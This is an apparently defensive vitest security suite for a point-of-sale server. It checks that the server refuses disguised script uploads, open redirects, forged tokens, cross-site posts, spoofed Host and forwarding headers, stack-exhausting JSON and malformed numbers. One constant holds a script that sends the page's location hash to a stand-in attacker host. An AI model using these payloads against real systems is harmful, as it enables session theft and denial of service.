// Attacks on the running server, each as a careful attacker would try it, on both databases.
import { createHash } from 'node:crypto';
import { mkdirSync, mkdtempSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import sharp from 'sharp';
import { SignJWT } from 'jose';
import type { Db } from '../db/db.ts';
import { addStaff, authHeaders, resetData, startTestServer, testAdapters, TEST_SECRET, type TestServer } from '../../testing/server.ts';

/**
 * A real 4 by 4 picture, encoded once when the module loads. The upload tests need true PNG bytes:
 * the first 8 are the format's signature, and the whole buffer must decode as a picture.
 */
const PNG = await sharp({ create: { width: 4, height: 4, channels: 3, background: '#123456' } }).png().toBuffer();
const SCRIPT = '<html><script>fetch("https://evil.example/?" + location.hash)</script></html>';

const OWNER = 'owner@korvel.test';
const CLUB_MANAGER = 'club.manager@korvel.test';
const PUB_MANAGER = 'pub.manager@korvel.test';
const CASHIER = 'pub.cashier@korvel.test';

// The whole suite runs once per adapter, and all tests of one adapter share a single database and
// server. Whatever a test stores therefore has to be removed before the next one starts.
describe.each(testAdapters())('security on $name', (adapter) => {
  let db: Db;
  let server: TestServer;
  // Request headers by short name, filled again before each test. Read them inside a test body:
  // the it.each tables are built before any hook has run, when this object is still empty.
  const as: Record<string, Record<string, string>> = {};

  // A name that is not a key of `as` gives undefined headers, so a misspelt person sends the
  // request with no sign-in at all instead of failing here.
  const post = (who: string, url: string, payload: object) => server.app.inject({ method: 'POST', url, payload, headers: as[who] });
  // Reads the table directly, past the API's own rules, so a test sees what was really stored. A
  // table name cannot be a bound parameter, so it goes into the SQL text; an absent row gives an
  // empty list.
  const rowsOf = async (table: string, id: string) => (await db.query(`SELECT * FROM "${table}" WHERE id = $1`, [id])).rows;

  beforeAll(async () => {
    db = await adapter.open();
    // The public address is fixed here because the return-address and Origin tests below compare
    // against exactly this origin.
    server = await startTestServer(db, { publicUrl: 'https://pos.example.com' });
  });
  afterAll(async () => {
    await server.close();
    await db.close();
  });
  beforeEach(async () => {
    // The reset comes first, then the staff, then their headers, since each step builds on the one
    // before. Tests reuse ids such as bill-1 and x-1 and count whole tables, so leftovers would
    // turn a 201 into a conflict or a count of 0 into 1.
    await resetData(db);
    await addStaff(db, { email: OWNER, role: 'owner' });
    await addStaff(db, { email: CLUB_MANAGER, role: 'manager', outlets: ['club'] });
    await addStaff(db, { email: PUB_MANAGER, role: 'manager', outlets: ['pub'] });
    await addStaff(db, { email: CASHIER, role: 'employee', outlets: ['pub'], jobs: ['cashier'] });
    for (const [who, email] of Object.entries({ owner: OWNER, clubManager: CLUB_MANAGER, pubManager: PUB_MANAGER, cashier: CASHIER })) {
      as[who] = await authHeaders(db, email);
    }
  });

  describe('a product picture cannot carry a page that reads the owner\'s session', () => {
    it('a manager\'s "picture" named menu.html never becomes a page of this origin', async () => {
      // Both uploads ask for an .html name and declare image/png, so the bytes of the body are all
      // that differs between the refused one and the accepted one.
      const upload = (body: Buffer) =>
        server.app.inject({ method: 'PUT', url: '/api/storage/product-images/menu.html', payload: body, headers: { ...as.pubManager, 'content-type': 'image/png' } });
      // A PNG signature followed by a script is no picture at all.
      expect((await upload(Buffer.concat([PNG.subarray(0, 8), Buffer.from(SCRIPT)]))).statusCode).toBe(400);
      // A real picture with a script after it is kept as the picture alone, under a picture's name.
      const res = await upload(Buffer.concat([PNG, Buffer.from(SCRIPT)]));
      expect(res.statusCode).toBe(200);
      expect(res.json().name).toBe('menu.png');
      // Both the name asked for and the name given are fetched. The status is left open because
      // menu.html may simply not exist; what counts is that neither answer is markup or carries
      // the script.
      for (const name of ['menu.html', 'menu.png']) {
        const got = await server.app.inject({ method: 'GET', url: `/storage/product-images/${name}` });
        expect(got.headers['content-type'] ?? '').not.toMatch(/html|xml|javascript/);
        expect(got.body).not.toContain('<script');
      }
    });

    // The last target has the server's own origin and is refused all the same, so matching the
    // origin is not enough: the path must also be one of the app's pages, not an upload, a static
    // page, a worker script or an API answer.
    it.each([
      '/storage/product-images/menu.png',
      '/storage/product-images/menu.html',
      '/pages/guide.html',
      '/sw.js',
      '/api/rows/bills',
      'https://pos.example.com/storage/product-images/menu.png',
    ])('the sign-in page refuses to return to %s', async (target) => {
      const res = await server.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent(target)}` });
      expect(res.statusCode).toBe(400);
      // The sign-in form carries the target in a field named return, so its absence shows that the
      // refused address was not passed on to the next step.
      expect(res.body).not.toContain('name="return"');
    });

    // The counterpart of the refusals above: without it, a server that turned down every return
    // address would pass them all.
    it('the sign-in page still returns to the app\'s own pages', async () => {
      for (const target of ['https://pos.example.com/', 'https://pos.example.com/settings?connect=1']) {
        const res = await server.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent(target)}` });
        // The target is compared together with the status so that a failure in the loop names the
        // address that caused it.
        expect([target, res.statusCode]).toEqual([target, 200]);
      }
    });
  });

  describe('events are never rewritten', () => {
    // The stored total is 500000 ngwee, which is K5,000; the rewrite below tries to make it 100
    // ngwee, which is K1.
    const bill = { id: 'bill-1', outlet: 'pub', counter_id: 'pub-bar', total_ngwee: 500000, business_date: '2026-12-20' };
    const voidEvent = { id: 'audit-1', type: 'bill.void', payload: { bill: 'bill-1', reason: 'wrong item' } };

    // The owner stores both events in each case, and only the person sending the upserts changes.
    // The owner is in the list because the rule holds for every role here, not just the lower
    // ones.
    it.each(['owner', 'pubManager', 'cashier'])('an upsert by the %s changes no stored bill or audit event', async (who) => {
      expect((await post('owner', '/api/rows/bills', { rows: [bill] })).statusCode).toBe(201);
      expect((await post('owner', '/api/rows/audit_events', { rows: [voidEvent] })).statusCode).toBe(201);
      // Whole rows are kept, not single columns, so the comparison at the end also notices a
      // change in a column the upsert did not mean to touch.
      const before = [await rowsOf('bills', 'bill-1'), await rowsOf('audit_events', 'audit-1')];
      const rewrite = await post(who, '/api/rows/bills/upsert', { rows: [{ ...bill, total_ngwee: 100 }] });
      expect(rewrite.statusCode).toBe(403);
      // 42501 is PostgreSQL's code for insufficient privilege. The API answers with the same code
      // that the database raises in the next test, so a client can treat both alike.
      expect(rewrite.json()).toMatchObject({ code: '42501', message: expect.stringMatching(/never changed/) });
      const replace = await post(who, '/api/rows/audit_events/upsert', { rows: [{ ...voidEvent, type: 'bill.reprint' }] });
      expect(replace.statusCode).toBe(403);
      // An upsert of a new id is no way round either: events are inserted.
      expect((await post(who, '/api/rows/bills/upsert', { rows: [{ ...bill, id: 'bill-2' }] })).statusCode).toBe(403);
      expect([await rowsOf('bills', 'bill-1'), await rowsOf('audit_events', 'audit-1')]).toEqual(before);
      expect(await rowsOf('bills', 'bill-2')).toEqual([]);
    });

    it('the database itself refuses to change or remove an event, but lets the mail worker note a tally\'s e-mail', async () => {
      expect((await post('owner', '/api/rows/bills', { rows: [bill] })).statusCode).toBe(201);
      // These statements go straight to the database with no API in front, so the refusal has to
      // come from a rule kept in the database itself.
      await expect(db.query(`UPDATE bills SET total_ngwee = 100 WHERE id = 'bill-1'`)).rejects.toMatchObject({ code: '42501' });
      await expect(db.query(`DELETE FROM bills WHERE id = 'bill-1'`)).rejects.toMatchObject({ code: '42501' });
      const tally = { id: 'tally-1', outlet: 'pub', subject: 'Tally', report_html: '<p>K 10</p>' };
      expect((await post('pubManager', '/api/rows/account_tallies', { rows: [tally] })).statusCode).toBe(201);
      // This update touches only the two e-mail columns and passes, while the next one touches the
      // subject and is refused. The rule for tallies is thus kept by column, where a bill's total
      // may not be altered at all.
      await db.query(`UPDATE account_tallies SET emailed_at = now(), email_error = NULL WHERE id = 'tally-1'`);
      await expect(db.query(`UPDATE account_tallies SET subject = 'Changed' WHERE id = 'tally-1'`)).rejects.toMatchObject({ code: '42501' });
      expect((await rowsOf('account_tallies', 'tally-1'))[0]).toMatchObject({ subject: 'Tally', emailed_at: expect.any(String) });
      expect((await rowsOf('bills', 'bill-1'))[0]).toMatchObject({ total_ngwee: 500000 });
    });
  });

  describe('session tokens', () => {
    // HS256 takes raw key bytes, here the 32 bytes of the secret's SHA-256 digest. This must match
    // how the server derives its key; otherwise the tokens would fail on their signature and the
    // refusals would say nothing about the claims.
    const key = new Uint8Array(createHash('sha256').update(TEST_SECRET).digest());
    // The header reads "Bearer head.payload.signature", so splitting at the dots leaves the
    // payload at index 1, with "Bearer" still attached to index 0. The sid found there belongs to
    // a live session, so the session lookup cannot be the cause of a refusal.
    const sessionIdOf = (headers: Record<string, string>) => JSON.parse(Buffer.from(headers.authorization.split('.')[1], 'base64url').toString()).sid as string;

    // Each callback adds just one of the two time claims, which leaves the token without the
    // other. All else matches the accepted token in the next test.
    it.each([
      ['no exp', (jwt: SignJWT) => jwt.setIssuedAt()],
      ['no iat', (jwt: SignJWT) => jwt.setExpirationTime('10m')],
    ])('a token signed with the server key but with %s is refused', async (_name, complete) => {
      const token = await complete(
        new SignJWT({ sid: sessionIdOf(as.owner) }).setProtectedHeader({ alg: 'HS256', typ: 'JWT' }).setSubject(OWNER).setIssuer('korvel').setAudience('korvel-api'),
      ).sign(key);
      const res = await server.app.inject({ method: 'GET', url: '/api/rows/items', headers: { authorization: `Bearer ${token}` } });
      expect(res.statusCode).toBe(401);
      // 28000 is PostgreSQL's code for an invalid authorization, used here for a token that is not
      // accepted.
      expect(res.json().code).toBe('28000');
    });

    it('the same token with exp and iat works, so the refusal is about the missing claim', async () => {
      const token = await new SignJWT({ sid: sessionIdOf(as.owner) })
        .setProtectedHeader({ alg: 'HS256', typ: 'JWT' })
        .setSubject(OWNER)
        .setIssuer('korvel')
        .setAudience('korvel-api')
        .setIssuedAt()
        .setExpirationTime('10m')
        .sign(key);
      const res = await server.app.inject({ method: 'GET', url: '/api/rows/items', headers: { authorization: `Bearer ${token}` } });
      expect(res.statusCode).toBe(200);
    });
  });

  describe('a credit customer\'s limit is the managers\' to set', () => {
    const customer = { id: 'cust-1', name: 'Mr Phiri', phone: '0977000001', limit_ngwee: 100000, terms_days: 30, outlets: ['pub'], active: true };
    const upsert = (who: string, row: object) => post(who, '/api/rows/credit_customers/upsert', { rows: [row] });

    // The outer hook has already run at this point, so the manager's headers exist. The customer
    // is stored by a manager because a cashier's new customer would get no credit, and the tests
    // below need a limit to protect.
    beforeEach(async () => {
      expect((await upsert('pubManager', customer)).statusCode).toBe(200);
    });

    // These uploads carry no list of changed columns, so the server cannot tell a stale copy from
    // an intended change. It answers 200 and drops the guarded columns without an error.
    it.each([
      ['raises the limit', { limit_ngwee: 100000000000 }],
      ['lengthens the terms', { terms_days: 3650 }],
      ['switches the customer off', { active: false }],
      ['moves the customer to another outlet', { outlets: ['club'] }],
    ])('a cashier\'s whole-row upload that %s keeps the stored value', async (_what, change) => {
      // The phone number changes along with the guarded column. Its new value in the stored row
      // proves that the upload was applied and not ignored as a whole.
      const res = await upsert('cashier', { ...customer, ...change, phone: '0977000002' });
      expect(res.statusCode).toBe(200);
      expect((await rowsOf('credit_customers', 'cust-1'))[0]).toMatchObject({ ...customer, phone: '0977000002' });
    });

    // Naming a guarded column in $changed states the intent, so the answer is 403 instead of a
    // quiet 200.
    it.each(['limit_ngwee', 'terms_days', 'active'])('a cashier\'s upload naming %s as changed is refused', async (column) => {
      // All three guarded values differ in each case and only the name in $changed varies, so each
      // column is shown to be enough for a refusal by itself.
      const res = await upsert('cashier', { ...customer, limit_ngwee: 1e11, terms_days: 999, active: false, $changed: [column] });
      expect(res.statusCode).toBe(403);
      expect(res.json().message).toMatch(/only a manager or the owner/);
      expect((await rowsOf('credit_customers', 'cust-1'))[0]).toMatchObject(customer);
    });

    it('a customer a cashier adds starts without credit; a manager may raise it', async () => {
      expect((await upsert('cashier', { id: 'cust-2', name: 'Ms Banda', phone: null, limit_ngwee: 1e11, terms_days: 90, outlets: ['pub'], active: true })).statusCode).toBe(200);
      // The cashier asked for a limit of 1e11 and 90 days; the row is stored with 0 and null while
      // the name is kept. Adding a customer is thus allowed, but giving credit is not.
      expect((await rowsOf('credit_customers', 'cust-2'))[0]).toMatchObject({ name: 'Ms Banda', limit_ngwee: 0, terms_days: null, active: true });
      expect((await upsert('pubManager', { id: 'cust-2', name: 'Ms Banda', limit_ngwee: 500000, outlets: ['pub'], active: true })).statusCode).toBe(200);
      expect((await rowsOf('credit_customers', 'cust-2'))[0]).toMatchObject({ limit_ngwee: 500000 });
    });
  });

  describe('an upsert never takes over a row of another outlet', () => {
    it('300 races of an owner\'s insert and a manager\'s upsert of the same id leave every row with the owner\'s outlet', async () => {
      const takenOver: string[] = [];
      const ids = Array.from({ length: 300 }, (_, i) => `order-${i}`);
      // Ten batches of 30 ids, with two requests for each id, put 60 requests in flight at a time.
      // One pair would seldom overlap at the critical moment, so the race is repeated many times.
      for (let i = 0; i < ids.length; i += 30) {
        await Promise.all(
          ids.slice(i, i + 30).map(async (id) => {
            // Both requests start before either is awaited, so each may reach the row first. The
            // stored row is read only after both have answered, when nothing can change it any
            // more.
            const [insert] = await Promise.all([
              post('owner', '/api/rows/table_orders', { rows: [{ id, outlet: 'club', status: 'open' }] }),
              post('pubManager', '/api/rows/table_orders/upsert', { rows: [{ id, outlet: 'pub', status: 'open' }] }),
            ]);
            const [stored] = await rowsOf('table_orders', id);
            // Only ids where the owner's insert succeeded count. If the manager's upsert came
            // first, the row is rightly the pub's and the insert is expected to fail; a 201
            // followed by another outlet means the row was taken over.
            if (insert.statusCode === 201 && stored.outlet !== 'club') takenOver.push(id);
          }),
        );
      }
      expect(takenOver).toEqual([]);
    });
  });

  describe('counters, stock points and tables belong to the row\'s outlet', () => {
    // These two places are created through the API, so the checks below cannot pass on a fixed
    // list of seeded ids alone: the server has to look up which outlet a stored counter or table
    // belongs to.
    beforeEach(async () => {
      expect((await post('owner', '/api/rows/counters/upsert', { rows: [{ id: 'club-new-bar', outlet: 'club', name: 'Terrace', has_stock: true, active: true }] })).statusCode).toBe(200);
      expect((await post('owner', '/api/rows/dining_tables/upsert', { rows: [{ id: 'club-t1', outlet: 'club', name: 'C1', active: true }] })).statusCode).toBe(200);
    });

    // Each row claims the pub, where the cashier does work, so the outlet column alone would let
    // it through. The refusal must come from the place named in the row: for example outlet pub
    // with stock point club-main.
    it.each([
      ['a movement at the club\'s seeded main bar', 'stock_movements', { stock_point: 'club-main', item_id: 'beer', qty_base: -24 }],
      ['a movement at a club counter the server holds', 'stock_movements', { stock_point: 'club-new-bar', item_id: 'beer', qty_base: -24 }],
      ['a stock count of the club store', 'stock_counts', { stock_point: 'club-store', lines: [] }],
      ['a bill at a club counter', 'bills', { counter_id: 'club-main', total_ngwee: 1000 }],
      ['a day close of a club counter', 'day_closes', { counter_id: 'club-main' }],
    ])('a pub cashier\'s %s is refused', async (_what, table, fields) => {
      const res = await post('cashier', `/api/rows/${table}`, { rows: [{ id: 'x-1', outlet: 'pub', ...fields }] });
      expect(res.statusCode).toBe(403);
      expect(res.json().message).toMatch(/belongs to another outlet/);
      expect(await rowsOf(table, 'x-1')).toEqual([]);
    });

    // The same rule on the upsert path, and for a manager. In the transfer both ends lie in the
    // club although the row says pub.
    it.each([
      ['an order at a club table', 'table_orders', { table_id: 'club-t1', status: 'open' }],
      ['a pending stock entry at a club point', 'stock_pending', { stock_point: 'club-main' }],
      ['a transfer between two club points', 'transfers', { from_point: 'club-store', to_point: 'club-main', status: 'sent' }],
    ])('a pub manager\'s %s is refused', async (_what, table, fields) => {
      const res = await post('pubManager', `/api/rows/${table}/upsert`, { rows: [{ id: 'x-1', outlet: 'pub', ...fields }] });
      expect(res.statusCode).toBe(403);
      expect(await rowsOf(table, 'x-1')).toEqual([]);
    });

    it('rows at the outlet\'s own points, transfers to the other outlet and the owner\'s rows pass', async () => {
      expect((await post('cashier', '/api/rows/stock_movements', { rows: [{ id: 'm-1', outlet: 'pub', stock_point: 'pub-bar', item_id: 'beer', qty_base: -1 }] })).statusCode).toBe(201);
      // A transfer only has to start at the row's own outlet: pub-store to club-store passes,
      // while club-store to club-main under the pub is refused above.
      expect((await post('pubManager', '/api/rows/transfers/upsert', { rows: [{ id: 't-1', outlet: 'pub', from_point: 'pub-store', to_point: 'club-store', status: 'sent' }] })).statusCode).toBe(200);
      // The owner may combine the pub with a club stock point, the very mix that gives a cashier
      // 403.
      expect((await post('owner', '/api/rows/stock_movements', { rows: [{ id: 'm-2', outlet: 'pub', stock_point: 'club-main', item_id: 'beer', qty_base: -1 }] })).statusCode).toBe(201);
      const balances = (await post('pubManager', '/api/rpc/stock_balances', {})).json() as Array<{ stock_point: string }>;
      expect(balances.map((b) => b.stock_point)).toContain('pub-bar');
    });
  });

  describe('numbers, dates, keys and nesting that the database would store wrongly or fail on', () => {
    // This row is valid as it stands and is accepted in the balance test below. Each case replaces
    // one field, so the refusal can only be due to that field.
    const movement = { id: 'm-1', outlet: 'pub', stock_point: 'pub-bar', item_id: 'beer', qty_base: -1, created_at: '2026-12-20T10:00:00.000Z', business_date: '2026-12-20' };
    // Builds lists nested n deep: deep(3) is [[[]]].
    const deep = (n: number) => JSON.parse('['.repeat(n) + ']'.repeat(n)) as unknown;

    // 2 to the power 60 lies far above 9007199254740991, the last point up to which a JavaScript
    // number holds each integer exactly. The milliseconds case is the first instant of year 1 in
    // UTC, so a date is checked in its numeric form as well as in text.
    it.each([
      ['"NaN" as a quantity', { qty_base: 'NaN' }],
      ['"Infinity" as a quantity', { qty_base: 'Infinity' }],
      ['a quantity of 1e400', { qty_base: '1e400' }],
      ['a quantity as text', { qty_base: '-1' }],
      ['a quantity past the exact range', { qty_base: 2 ** 60 }],
      ['year 1 as a business date', { business_date: '0001-12-31' }],
      ['year 3000 as an instant', { created_at: '3000-01-01T00:00:00Z' }],
      ['year 1 as milliseconds', { created_at: -62135596800000 }],
      ['a key of 10 KB', { id: 'x'.repeat(10_000) }],
      ['a list where a text belongs', { item_id: deep(3) }],
    ])('a movement with %s is refused with 400 and not stored', async (_what, change) => {
      // Raw text, so 1e400 reaches the server as JSON writes it.
      const row = JSON.stringify({ ...movement, ...change }).replace('"1e400"', '1e400');
      // An object payload could not carry this case: 1e400 is Infinity in JavaScript, and
      // JSON.stringify writes Infinity as null. Taking the quotes off in the finished text leaves
      // a number literal that only overflows when the server parses it.
      const res = await server.app.inject({ method: 'POST', url: '/api/rows/stock_movements', headers: { ...as.owner, 'content-type': 'application/json' }, payload: `{"rows":[${row}]}` });
      expect([res.statusCode, res.json().message]).toEqual([400, expect.any(String)]);
      // The count is a bigint, which a driver may return as text; the cast gives a plain number
      // that compares equal to 0 on both adapters.
      expect((await db.query('SELECT count(*)::int AS n FROM stock_movements')).rows[0]).toEqual({ n: 0 });
    });

    // The bodies are functions, so the long texts are built only when their case runs. They are
    // written as text because serializing such deep objects in the test could itself exhaust the
    // stack.
    it.each([
      ['rows nested 10,000 deep', () => `{"rows":[{"id":"b-1","outlet":"pub","lines":${'['.repeat(10_000)}${']'.repeat(10_000)}}]}`, '/api/rows/bills'],
      ['procedure arguments nested 10,000 deep', () => `{"p":${'['.repeat(10_000)}${']'.repeat(10_000)}}`, '/api/rpc/upsert_staff'],
      ['a body with a constructor key nested deep', () => `{"p":${'{"constructor":'.repeat(5_000)}1${'}'.repeat(5_000)}}`, '/api/rpc/upsert_staff'],
    ])('%s answer 400, and the server goes on', async (_what, body, url) => {
      const res = await server.app.inject({ method: 'POST', url, headers: { ...as.owner, 'content-type': 'application/json' }, payload: body() });
      expect(res.statusCode).toBe(400);
      // A stack overflow while reading a body could take the whole process down, so a second,
      // ordinary request checks that the server still answers.
      expect((await server.app.inject({ method: 'GET', url: '/health' })).statusCode).toBe(200);
    });

    // Totals are whole ngwee given as JSON numbers. The text "500" is refused although it could be
    // converted, and the message has to name the column so that the sender can find the value.
    it.each([
      ['a fraction of a ngwee', 0.5],
      ['"NaN"', 'NaN'],
      ['a total as text', '500'],
    ])('a bill total of %s is refused', async (_what, total) => {
      const res = await post('owner', '/api/rows/bills', { rows: [{ id: 'b-1', outlet: 'pub', total_ngwee: total }] });
      expect(res.statusCode).toBe(400);
      expect(res.json().message).toMatch(/total_ngwee/);
    });

    it('lines nested deeper than any record are refused', async () => {
      // Forty levels are few enough to parse without trouble, so this refusal comes from a limit
      // on the depth of a stored value, separate from the 10,000-level bodies above.
      const res = await post('owner', '/api/rows/bills', { rows: [{ id: 'b-1', outlet: 'pub', lines: deep(40) }] });
      expect(res.statusCode).toBe(400);
      expect(await rowsOf('bills', 'b-1')).toEqual([]);
    });

    it('a stock balance stays a number after every refused movement', async () => {
      expect((await post('owner', '/api/rows/stock_movements', { rows: [movement] })).statusCode).toBe(201);
      // In PostgreSQL a single NaN turns a whole sum into NaN, so one stored row would spoil the
      // balance of that item. The check below expects the number -1, which is the first movement
      // alone.
      await post('owner', '/api/rows/stock_movements', { rows: [{ ...movement, id: 'm-2', qty_base: 'NaN' }] });
      const balances = (await post('owner', '/api/rpc/stock_balances', {})).json() as Array<{ item_id: string; qty_base: unknown }>;
      expect(balances.find((b) => b.item_id === 'beer')?.qty_base).toBe(-1);
    });
  });

  describe('addresses the server believes', () => {
    // The address belongs to no staff member, so a request within the limit is answered 403 and
    // one over it 429. The two statuses therefore tell whether the sender was still being counted
    // as new.
    const ask = (app: TestServer['app'], forwarded: string, origin?: string) =>
      app.inject({ method: 'POST', url: '/auth/code', payload: { email: 'stranger@korvel.test' }, headers: { 'x-forwarded-for': forwarded, ...(origin ? { origin } : {}) } });

    // Without a matching proxy the header is ignored and all 40 requests count against one device,
    // which passes the limit of 30. Injected requests come from the loopback address, so naming it
    // as the proxy makes each forwarded address a device of its own with one request.
    it.each([
      ['no proxy is configured', undefined, 429],
      ['the proxy named is another address', ['10.9.9.9'], 429],
      ['the request comes through the configured proxy', ['127.0.0.1'], 403],
    ])('a flood of code requests with a new X-Forwarded-For each, when %s, ends in %s', async (_what, trustedProxies, last) => {
      // The proxy list is given at start, so each case needs its own server. It is closed in the
      // finally block, even when an assertion fails.
      const other = await startTestServer(db, { publicUrl: 'https://pos.example.com', ...(trustedProxies ? { trustedProxies } : {}) });
      try {
        const statuses: number[] = [];
        for (let i = 0; i < 40; i++) statuses.push((await ask(other.app, `203.0.113.${i + 1}`)).statusCode);
        expect(statuses.at(-1)).toBe(last);
      } finally {
        await other.close();
      }
    });

    it('two server processes on one database hold one sign-in limit together', async () => {
      const second = await startTestServer(db, { publicUrl: 'https://pos.example.com' });
      try {
        const statuses: number[] = [];
        // Even turns go to the first server and odd ones to the second, so they get 16 and 15
        // requests. Neither reaches 30 alone; the refusal of the last request is possible only if
        // the count is kept in the shared database.
        for (let i = 0; i < 31; i++) statuses.push((await ask(i % 2 ? second.app : server.app, '203.0.113.9')).statusCode);
        // 30 look-ups in 15 minutes from one device, counted across both processes; the 31st waits.
        expect(statuses.slice(0, 30).every((s) => s === 403)).toBe(true);
        expect(statuses[30]).toBe(429);
      } finally {
        await second.close();
      }
    });

    it('the Host header does not make another origin the server\'s own', async () => {
      // No public address is given here, so the server must work out its own origin from its
      // address and port. This is the setup in which believing the Host header would be tempting.
      const other = await startTestServer(db, { port: 4399 });
      try {
        // Host and return address agree with each other, so a check that took the server's origin
        // from Host would let this through.
        const evil = await other.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent('http://evil.example/')}`, headers: { host: 'evil.example' } });
        expect(evil.statusCode).toBe(400);
        expect(evil.body).toContain('evil.example');
        // The reverse case: a foreign Host does not spoil a return to the server's real origin.
        const own = await other.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent('http://127.0.0.1:4399/')}`, headers: { host: 'evil.example' } });
        expect(own.statusCode).toBe(200);
        const lan = await other.app.inject({ method: 'GET', url: `/auth/sign-in?return=${encodeURIComponent('http://localhost:4399/')}`, headers: { host: 'localhost:4399' } });
        expect(lan.statusCode).toBe(200);
        const picture = await other.app.inject({
          method: 'PUT',
          url: '/api/storage/product-images/p.png',
          payload: PNG,
          headers: { ...as.owner, host: 'evil.example', 'content-type': 'image/png' },
        });
        // The picture's link is built from the server's own origin too. Taken from Host, it would
        // send everyone who opens the product to another site.
        expect(picture.json().url).toBe('http://127.0.0.1:4399/storage/product-images/p.png');
      } finally {
        await other.close();
      }
    });

    // Browsers send form and plain-text posts to other sites without asking first, so these types
    // need a refusal by the server itself. The e-mail is the owner's, so a code would really be
    // created if one of them got through.
    it.each([
      ['a form post from another site', { 'content-type': 'application/x-www-form-urlencoded', origin: 'https://evil.example' }, 'email=owner%40korvel.test'],
      ['a form post without an origin', { 'content-type': 'application/x-www-form-urlencoded' }, 'email=owner%40korvel.test'],
      ['a JSON post from another site', { 'content-type': 'application/json', origin: 'https://evil.example' }, '{"email":"owner@korvel.test"}'],
      ['a text post from another site', { 'content-type': 'text/plain', origin: 'https://evil.example' }, '{"email":"owner@korvel.test"}'],
    ])('/auth/code refuses %s and sends no code', async (_what, headers, payload) => {
      const res = await server.app.inject({ method: 'POST', url: '/auth/code', headers, payload });
      // Any 4xx will do, because the cases can fail for different reasons, such as the body type
      // or the origin. The empty code table is the decisive check.
      expect(res.statusCode).toBeGreaterThanOrEqual(400);
      expect(res.statusCode).toBeLessThan(500);
      expect((await db.query('SELECT count(*)::int AS n FROM sign_in_codes')).rows[0]).toEqual({ n: 0 });
    });

    it.each(['/auth/code/verify', '/auth/refresh', '/auth/sign-out'])('%s refuses a post from another site', async (url) => {
      // The body is empty on purpose: a 403 instead of a complaint about its fields shows that the
      // origin is judged first.
      const res = await server.app.inject({ method: 'POST', url, headers: { 'content-type': 'application/json', origin: 'https://evil.example' }, payload: '{}' });
      expect(res.statusCode).toBe(403);
    });

    it('the app\'s own JSON post still asks for a code', async () => {
      const res = await server.app.inject({ method: 'POST', url: '/auth/code', headers: { 'content-type': 'application/json', origin: 'https://pos.example.com' }, payload: { email: OWNER } });
      expect(res.statusCode).toBe(200);
    });
  });

  describe('security headers on every answer', () => {
    let site: TestServer;
    // A small site in a temporary folder, with one file of each kind the table below asks for, so
    // these tests do not depend on a finished build of the app. The outer hook has already opened
    // db by now.
    beforeAll(async () => {
      const root = mkdtempSync(join(tmpdir(), 'korvel-site-'));
      mkdirSync(join(root, 'dist', 'assets'), { recursive: true });
      mkdirSync(join(root, 'public', 'pages'), { recursive: true });
      writeFileSync(join(root, 'dist', 'index.html'), '<!doctype html><script type="module" src="/assets/app.js"></script>');
      writeFileSync(join(root, 'dist', 'assets', 'app.js'), 'console.log(1)');
      writeFileSync(join(root, 'dist', 'assets', 'app.css'), 'body{}');
      writeFileSync(join(root, 'public', 'sw.js'), 'self.addEventListener("fetch", () => {})');
      writeFileSync(join(root, 'public', 'pages', 'guide.html'), '<!doctype html><p>Guide</p>');
      site = await startTestServer(db, { distDir: join(root, 'dist'), publicDir: join(root, 'public') });
    });
    afterAll(async () => {
      await site.close();
    });

    // The second column picks the policy: "app" for whatever can run script, "data" for the rest.
    // The worker script is in the first group because a service worker runs under the policy sent
    // with its own file.
    it.each([
      ['/', 'app'],
      ['/sell', 'app'],
      ['/pages/guide.html', 'app'],
      ['/sw.js', 'app'],
      ['/assets/app.js', 'app'],
      ['/assets/app.css', 'data'],
      ['/health', 'data'],
      ['/api/rows/items', 'data'],
      ['/nothing.png', 'data'],
    ])('%s', async (url, policy) => {
      const res = await site.app.inject({ method: 'GET', url, headers: as.owner });
      // The path /nothing.png has no file behind it, so the status may be a 4xx; the headers have
      // to be there on such answers too.
      expect(res.statusCode).toBeLessThan(500);
      expect(res.headers['x-content-type-options']).toBe('nosniff');
      const csp = String(res.headers['content-security-policy']);
      expect(csp).toContain("frame-ancestors 'none'");
      if (policy === 'app') {
        expect(csp).toContain("script-src 'self' 'wasm-unsafe-eval'");
        // Directives are separated by semicolons, so the pattern stops at the end of script-src
        // and does not trip over unsafe-inline in another directive, such as the one for styles.
        expect(csp).not.toMatch(/script-src[^;]*unsafe-inline/);
      } else {
        expect(csp).toContain("default-src 'none'");
      }
    });

    it('the app\'s own files do not vary by Origin, so the offline shell\'s cache finds them again', async () => {
      // The browser's cache compares the request headers named in Vary. With Origin among them, a
      // file stored by a request without that header would not be found by one that sends it, and
      // the offline app would fail to load.
      for (const url of ['/', '/assets/app.js', '/sw.js']) {
        const res = await site.app.inject({ method: 'GET', url, headers: { origin: 'http://localhost' } });
        expect([url, String(res.headers.vary ?? '')]).toEqual([url, expect.not.stringMatching(/origin/i)]);
      }
    });

    it('a 304 carries no policy of its own, so the kept copy keeps the app\'s', async () => {
      const first = await site.app.inject({ method: 'GET', url: '/' });
      // Both validators come from the first answer, so the server can tell that nothing has
      // changed. A browser updates its stored headers from a 304, so a policy sent here would
      // replace the page's own.
      const again = await site.app.inject({ method: 'GET', url: '/', headers: { 'if-none-match': String(first.headers.etag), 'if-modified-since': String(first.headers['last-modified']) } });
      expect(again.statusCode).toBe(304);
      expect(again.headers['content-security-policy']).toBeUndefined();
    });

    it('the sign-in page keeps its own stricter policy', async () => {
      const res = await site.app.inject({ method: 'GET', url: '/auth/sign-in' });
      expect(String(res.headers['content-security-policy'])).toContain("default-src 'none'");
      // form-action has to be named because it does not fall back to default-src; "none" there
      // would leave the form free to post anywhere.
      expect(String(res.headers['content-security-policy'])).toContain('form-action');
    });
  });
});
